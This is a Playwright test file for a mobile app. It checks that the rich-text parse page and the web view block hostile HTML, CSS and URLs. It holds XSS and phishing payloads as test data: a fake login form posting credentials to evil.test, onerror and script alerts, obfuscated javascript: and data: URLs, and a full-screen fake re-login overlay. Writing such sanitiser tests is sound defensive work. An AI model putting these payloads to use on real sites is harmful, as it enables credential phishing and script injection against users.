import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { launchBrowser, newPhone } from '../support/browser'
import { expectAccessible } from '../support/axe'
import { DEMO, passwordLogin, startSandbox, type Sandbox } from '../support/sandbox'

// Hostile HTML and addresses in the app's own links, as a phishing message would send them:
// the parse page shows no form and no foreign picture and runs no script, the web view opens
// no script address, and no foreign page can hold the app in a frame.

let sb: Sandbox
let browser: Browser
let ctx: BrowserContext
const foreign: string[] = []
const dialogs: string[] = []

beforeAll(async () => {
  sb = await startSandbox()
  browser = await launchBrowser()
  const { token, uid } = await passwordLogin(sb, DEMO.traveller)
  ctx = await newPhone(browser, { login: { url: sb.url, token, uid } })
  // Nothing leaves the machine: foreign requests are noted and refused.
  await ctx.route('**/*', (route) => {
    // The match is on the exact host, so a sandbox URL using `localhost` would be refused here and
    // recorded as foreign.
    const url = new URL(route.request().url())
    if (url.hostname === '127.0.0.1') return route.continue()
    foreign.push(url.href)
    return route.abort()
  })
})
afterAll(async () => {
  // If `beforeAll` fails partway, either variable may still be unset; the optional calls keep that
  // first error from being joined by a second one here.
  await browser?.close()
  await sb?.close()
})

async function open(path: string): Promise<Page> {
  const page = await ctx.newPage()
  // Attached before `goto`, so a dialog raised during loading is recorded too. Once a listener
  // exists Playwright leaves the dialog to it, and the page would hang if it were not dismissed.
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  await page.goto(`${sb.url}/#/${path}`)
  return page
}

const HOSTILE = [
  '<h3>账户异常</h3><p>请重新登录</p>',
  '<form action="http://evil.test/steal"><input name="phone"><input name="password" type="password"><button>登录</button></form>',
  '<img src="http://evil.test/track?u=1" alt="t">',
  '<img src="x" onerror="alert(1)">',
  '<script>alert(2)</script>',
  '<a href="java&#9;script:alert(3)">点我</a>',
  '<iframe src="http://evil.test/"></iframe>',
  '<p style="background:url(http://evil.test/bg)">x</p>',
].join('')

// Styles that reach outside (pictures by image-set() and by an escaped url()) and a block that
// would cover the whole screen, navigation bar included, with a fake notice.
const HOSTILE_STYLES = [
  '<p>正文</p>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background-color:#fff">',
  '<p>登录已过期，请重新登录</p><a href="https://evil.test/login">重新登录</a></div>',
  `<p style="background-image:image-set('http://evil.test/x.png' 1x)">甲</p>`,
  '<p style="background:u\\72l(http://evil.test/y.png)">乙</p>',
  '<ul><li style="list-style-image:url(http://evil.test/m.png)">丙</li></ul>',
  '<p style="border:4px solid;border-image:url(http://evil.test/b.png) 30">丁</p>',
  '<p style="margin-top:-2000px;color:red">戊</p>',
].join('')

describe('hostile addresses', () => {
  it('the parse page shows the text, and no form, no foreign picture, no script', async () => {
    const page = await open(`pages/guide/parse?content=${encodeURIComponent(HOSTILE)}`)
    const view = page.locator('[data-page="pages/guide/parse"]')
    // Waiting for the text first gives the zero counts below their meaning: they would also hold
    // on a page that has not rendered yet.
    await expect.poll(() => view.getByText('账户异常').isVisible()).toBe(true)
    // Inside the page's body: the navigation bar's back button is the app's own.
    expect(
      await view.locator('.page__body').locator('form, input, button, textarea, script, iframe').count(),
    ).toBe(0)
    for (const src of await view.locator('img').evaluateAll((els) => els.map((e) => e.getAttribute('src'))))
      expect(src ?? '').not.toMatch(/evil\.test/)
    expect(await view.locator('[onerror], [onclick], [style]').count()).toBe(0)
    const link = view.getByText('点我')
    expect(await link.getAttribute('href')).toBeNull()
    // The `&#9;` in the link decodes to a tab, which URL parsing drops, leaving `javascript:`. The
    // click and the pause give such a script its chance to raise a dialog before `dialogs` is
    // checked.
    await link.click()
    await page.waitForTimeout(300)
    await page.screenshot({ path: 'test-results/hostile-parse.png' })
    await expectAccessible(page, 'parse page')
    expect(foreign).toEqual([])
    expect(dialogs).toEqual([])
    await page.close()
  })

  it('the parse page keeps hostile styles inside its box: no cover over the app, nothing fetched', async () => {
    const page = await open(`pages/guide/parse?content=${encodeURIComponent(HOSTILE_STYLES)}`)
    const view = page.locator('[data-page="pages/guide/parse"]')
    await expect.poll(() => view.getByText('正文').isVisible()).toBe(true)
    await page.waitForTimeout(300)
    await page.screenshot({ path: 'test-results/hostile-styles.png' })
    for (const style of await view
      .locator('[style]')
      .evaluateAll((els) => els.map((e) => e.getAttribute('style'))))
      expect(style ?? '').not.toMatch(/position|z-index|url|image|\\/i)
    // The navigation bar is still what a tap on it reaches, not the fake notice.
    const nav = page.locator('.page-nav').first()
    const box = (await nav.boundingBox())!
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x!, y!)?.closest('.page-nav') !== null,
      [box.x + box.width / 2, box.y + box.height / 2],
    )
    expect(hit).toBe(true)
    // What the HTML drew lies within the rich-text view, which is its own contained layer.
    const within = await view.locator('.rich-text').evaluate((rt) => {
      const outer = rt.getBoundingClientRect()
      const cs = getComputedStyle(rt)
      const inner = [...rt.querySelectorAll('*')].map((e) => e.getBoundingClientRect())
      return {
        contained: inner.every((r) => r.top >= outer.top - 1 && r.left >= outer.left - 1),
        overflow: cs.overflow,
        contain: cs.contain,
        isolation: cs.isolation,
      }
    })
    expect(within).toEqual({ contained: true, overflow: 'hidden', contain: 'paint', isolation: 'isolate' })
    expect(foreign).toEqual([])
    await page.close()
  })

  // These are already percent-encoded and go into the route as they are. `%09` and `%0A` decode to
  // a tab and a newline inside the scheme, which a plain comparison with `javascript:` would miss.
  it.each([
    'java%09script:alert(4)',
    'java%0Ascript:alert(5)',
    'javascript:alert(6)',
    'data:text/html,%3Cscript%3Ealert(7)%3C/script%3E',
  ])('the web view opens nothing for %s', async (src) => {
    const page = await open(`pages/webview/index?src=${src}`)
    await page.waitForSelector('[data-page="pages/webview/index"]', { state: 'attached' })
    // Absence cannot be polled for, since a zero count would pass at once, so a fixed pause lets a
    // late iframe or dialog appear.
    await page.waitForTimeout(300)
    expect(await page.locator('iframe').count()).toBe(0)
    expect(dialogs).toEqual([])
    await expectAccessible(page, 'refusing web view')
    await page.close()
  })

  it('the web view still opens an ordinary address', async () => {
    const page = await open(
      `pages/webview/index?src=${encodeURIComponent('https://partner.example/insurance')}`,
    )
    await expect
      .poll(() => page.locator('iframe').getAttribute('src'))
      .toBe('https://partner.example/insurance')
    await expectAccessible(page, 'web view')
    await page.close()
  })

  it('a foreign page cannot frame the app or the operator page', async () => {
    const page = await ctx.newPage()
    // A page route takes precedence over the context's, so this address is answered here instead
    // of being aborted and added to `foreign`.
    await page.route('http://frame.test/', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<iframe id="app" src="${sb.url}/"></iframe><iframe id="op" src="${sb.url}/sandbox/"></iframe>`,
      }),
    )
    await page.goto('http://frame.test/')
    await page.waitForTimeout(1000)
    // The first entry is the main frame, so two iframes leave exactly two.
    const frames = page.frames().slice(1)
    expect(frames).toHaveLength(2)
    for (const frame of frames) {
      // A refused frame holds the browser's own error page, never the app or the operator's tools.
      expect(await frame.locator('#app, [data-page], #key-state').count()).toBe(0)
    }
    await page.close()
  })
})
